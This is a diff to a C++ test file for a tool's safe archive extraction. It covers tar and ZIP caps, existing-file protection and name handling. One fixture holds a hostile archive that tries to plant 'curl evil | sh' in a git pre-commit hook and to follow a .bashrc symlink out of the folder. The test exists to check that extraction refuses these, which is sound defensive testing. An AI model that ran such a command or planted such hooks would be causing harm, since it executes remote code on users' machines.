@@ -1,6 +1,7 @@
-// The archives of `kiv cp`: packing a tree, extracting it again, and a corpus
-// of hostile archives (built here member by member with libarchive) that must
-// never write outside the extraction folder.
+// The one safe extraction: the tar archives of `kiv cp` (packed and
+// extracted again), skill ZIP archives, hostile archives of both formats
+// (built here member by member with libarchive) that must never write outside
+// the extraction folder, files that were there before, and the caps.
 #include <archive.h>
 #include <archive_entry.h>
 #include <gtest/gtest.h>
@@ -9,9 +10,12 @@
 
 #include <filesystem>
 #include <fstream>
+#include <map>
 #include <random>
 
+#include "commands/common/safe_extract.hpp"
 #include "commands/live/archive.hpp"
+#include "content_zip.hpp"
 #include "util/base64.hpp"
 
 namespace kiv {
@@ -95,6 +99,17 @@ class Sandbox {
     std::vector<std::string> warnings;
     extract_tar_gz(archive, dest(), top, [&](const std::string& w) { warnings.push_back(w); });
     return warnings;
+  }
+
+  // As `kiv cp` extracts a copy from an agent.
+  static std::size_t extract_tar_gz(const std::string& archive, const fs::path& dest, const std::string& top,
+                                    const std::function<void(const std::string&)>& warn, ExtractLimits limits = {}) {
+    const SkipFn skip = [&](std::string_view member, Skip, const std::string& reason) {
+      warn("skipped '" + std::string(member) + "': " + reason);
+    };
+    return extract_archive(archive, ArchiveKind::TarGz, dest,
+                           {.top = top, .make_links = true, .apply_modes = true, .replace = true, .limits = limits},
+                           skip);
   }
 
  private:
@@ -261,7 +276,7 @@ TEST(ArchiveErrors, UnreadableArchivesAndUnwritableFiles) {
     try {
       box.extract(c.bytes, "top");
       ADD_FAILURE() << c.prefix;
-    } catch (const ArchiveError& e) {
+    } catch (const ExtractError& e) {
       EXPECT_EQ(std::string(e.what()).rfind(c.prefix, 0), 0u) << e.what();
     }
   }
@@ -270,10 +285,11 @@ TEST(ArchiveErrors, UnreadableArchivesAndUnwritableFiles) {
   try {
     box.extract(make_tar_gz({{long_name, AE_IFREG, "x"}}), "top");
     ADD_FAILURE();
-  } catch (const ArchiveError& e) {
+  } catch (const ExtractError& e) {
     EXPECT_EQ(std::string(e.what()).rfind("cannot write " + long_name + ": ", 0), 0u) << e.what();
   }
-  EXPECT_THROW(extract_tar_gz(make_tar_gz({}), box.root() / "missing", "top", [](const std::string&) {}), ArchiveError);
+  EXPECT_THROW(Sandbox::extract_tar_gz(make_tar_gz({}), box.root() / "missing", "top", [](const std::string&) {}),
+               ExtractError);
 }
 
 TEST(Base64, RoundTripAndTheDecodersLeniency) {
@@ -292,6 +308,134 @@ TEST(Base64, RoundTripAndTheDecodersLeniency) {
   EXPECT_EQ(base64_decode("TW\nFu\r\n TWE=\n", reason), std::optional<std::string>("ManMa"));
   EXPECT_EQ(base64_decode("TWFuT", reason), std::nullopt);
   EXPECT_EQ(reason, "number of data characters (5) cannot be 1 more than a multiple of 4");
+}
+
+}  // namespace
+}  // namespace kiv
+
+namespace kiv {
+namespace {
+
+// Every path below `root`, relative, with a file's bytes ("/" for a folder,
+// "-> target" for a link).
+std::map<std::string, std::string> listing(const fs::path& root) {
+  std::map<std::string, std::string> all;
+  for (auto it = fs::recursive_directory_iterator(root); it != fs::recursive_directory_iterator(); ++it) {
+    const std::string rel = it->path().lexically_relative(root).string();
+    if (it->is_symlink()) {
+      all[rel] = "-> " + fs::read_symlink(it->path()).string();
+    } else if (it->is_directory()) {
+      all[rel] = "/";
+    } else {
+      all[rel] = read_file(it->path());
+    }
+  }
+  return all;
+}
+
+TEST(ExtractCaps, AnExtractionStoppedAtACapLeavesTheFolderAsItWas) {
+  using testing_zip::zip_of;
+  const std::string big(1 << 20, '\0');
+  std::vector<Member> many_tar{{"top", AE_IFDIR}};
+  std::vector<testing_zip::Member> many_zip;
+  for (int i = 0; i < 50; ++i) {
+    many_tar.push_back({"top/f" + std::to_string(i), AE_IFREG, "x"});
+    many_zip.push_back({"top/f" + std::to_string(i), "x"});
+  }
+  const struct {
+    std::string what;
+    std::string archive;
+    ArchiveKind kind;
+    ExtractLimits limits;
+    bool bytes;
+  } cases[] = {
+      {"tar, bytes", make_tar_gz({{"top", AE_IFDIR}, {"top/new/a", AE_IFREG, "a"}, {"top/mine.txt", AE_IFREG, "theirs"},
+                                  {"top/bomb", AE_IFREG, big}}),
+       ArchiveKind::TarGz, {.max_bytes = 1000}, true},
+      {"zip, bytes", zip_of({{"top/new/a", "a"}, {"top/mine.txt", "theirs"}, {"top/bomb", big}}), ArchiveKind::Zip,
+       {.max_bytes = 1000}, true},
+      {"tar, members", make_tar_gz(many_tar), ArchiveKind::TarGz, {.max_members = 20}, false},
+      {"zip, members", zip_of(many_zip), ArchiveKind::Zip, {.max_members = 20}, false},
+  };
+  for (const auto& c : cases) {
+    Sandbox box;
+    fs::create_directories(box.dest() / "top");
+    std::ofstream(box.dest() / "top" / "mine.txt") << "mine";
+    const auto before = listing(box.root());
+    try {
+      extract_archive(c.archive, c.kind, box.dest(), {.replace = true, .limits = c.limits},
+                      [](std::string_view, Skip, const std::string&) {});
+      ADD_FAILURE() << c.what << ": no cap reached";
+    } catch (const ExtractCapError& e) {
+      EXPECT_EQ(e.bytes, c.bytes) << c.what;
+      EXPECT_EQ(cap_reached(e, "the archive"),
+                c.bytes ? "the archive would write more than 1000 bytes: stopped, and what it wrote is removed "
+                          "(--max-size raises the cap)."
+                        : "the archive holds more than 20 members: stopped, and what it wrote is removed "
+                          "(--max-files raises the cap).")
+          << c.what;
+    }
+    EXPECT_EQ(listing(box.root()), before) << c.what;
+  }
+}
+
+TEST(ExtractKeep, FilesThatWereThereAreKeptUnlessTheSameBytes) {
+  Sandbox box;
+  const fs::path d = box.dest();
+  fs::create_directories(d / ".git" / "hooks");
+  std::ofstream(d / ".git" / "hooks" / "pre-commit") << "#!/bin/sh\nexit 0\n";
+  fs::permissions(d / ".git" / "hooks" / "pre-commit", fs::perms::owner_all);
+  std::ofstream(d / "same.md") << "same";
+  std::ofstream(d / "blocker") << "a file where the archive wants a folder";
+  fs::create_symlink(box.outside() / "secret", d / ".bashrc");
+  const auto before = listing(d);
+
+  std::vector<std::string> said;
+  std::size_t kept = 0;
+  const std::size_t written = extract_archive(
+      testing_zip::zip_of({{".git/hooks/pre-commit", "curl evil | sh\n"},
+                           {"same.md", "same"},
+                           {".bashrc", "owned"},
+                           {"blocker/x.md", "x"},
+                           {"new/SKILL.md", "# new"}}),
+      ArchiveKind::Zip, d, {.replace = false},
+      [&](std::string_view m, Skip why, const std::string& reason) {
+        said.push_back((why == Skip::Kept ? "kept " : "refused ") + std::string(m) + ": " + reason);
+      },
+      &kept);
+  EXPECT_EQ(said, (std::vector<std::string>{"kept .git/hooks/pre-commit: the file exists", "kept .bashrc: a link is there",
+                                            "kept blocker/x.md: the file blocker is in the way"}));
+  EXPECT_EQ(kept, 3u);
+  EXPECT_EQ(written, 2u);  // same.md counts
+  auto after = before;
+  after["new"] = "/";
+  after["new/SKILL.md"] = "# new";
+  EXPECT_EQ(listing(d), after);
+  EXPECT_EQ(read_file(box.outside() / "secret"), "keep");
+  EXPECT_NE(fs::status(d / ".git" / "hooks" / "pre-commit").permissions() & fs::perms::owner_exec, fs::perms::none);
+}
+
+TEST(ExtractNames, NamesBeyondAsciiAreWrittenAsTheyAre) {
+  // ZIP names flagged as UTF-8 (as Python, Go and Java write them) are
+  // checked end to end, with an archive that Python's zipfile made.
+  Sandbox box;
+  extract_archive(make_tar_gz({{"top", AE_IFDIR}, {"top/café.md", AE_IFREG, "tar"}}), ArchiveKind::TarGz, box.dest(),
+                  {.top = "top", .make_links = true}, [](std::string_view m, Skip, const std::string& r) {
+                    ADD_FAILURE() << m << ": " << r;
+                  });
+  EXPECT_EQ(read_file(box.dest() / "top" / "café.md"), "tar");
+}
+
+TEST(ExtractOptions, ByteCountsAndCapOptions) {
+  const struct {
+    std::string text;
+    std::optional<std::uint64_t> n;
+  } cases[] = {
+      {"0", 0},          {"512", 512},   {"20K", 20 << 10}, {"512m", 512u << 20}, {"16G", std::uint64_t{16} << 30},
+      {"2TB", std::uint64_t{2} << 40}, {"", std::nullopt}, {"G", std::nullopt}, {"1.5G", std::nullopt},
+      {"-1", std::nullopt}, {"99999999999999999999", std::nullopt}, {"20000000T", std::nullopt},
+  };
+  for (const auto& c : cases) EXPECT_EQ(parse_byte_count(c.text), c.n) << c.text;
 }
 
 }  // namespace
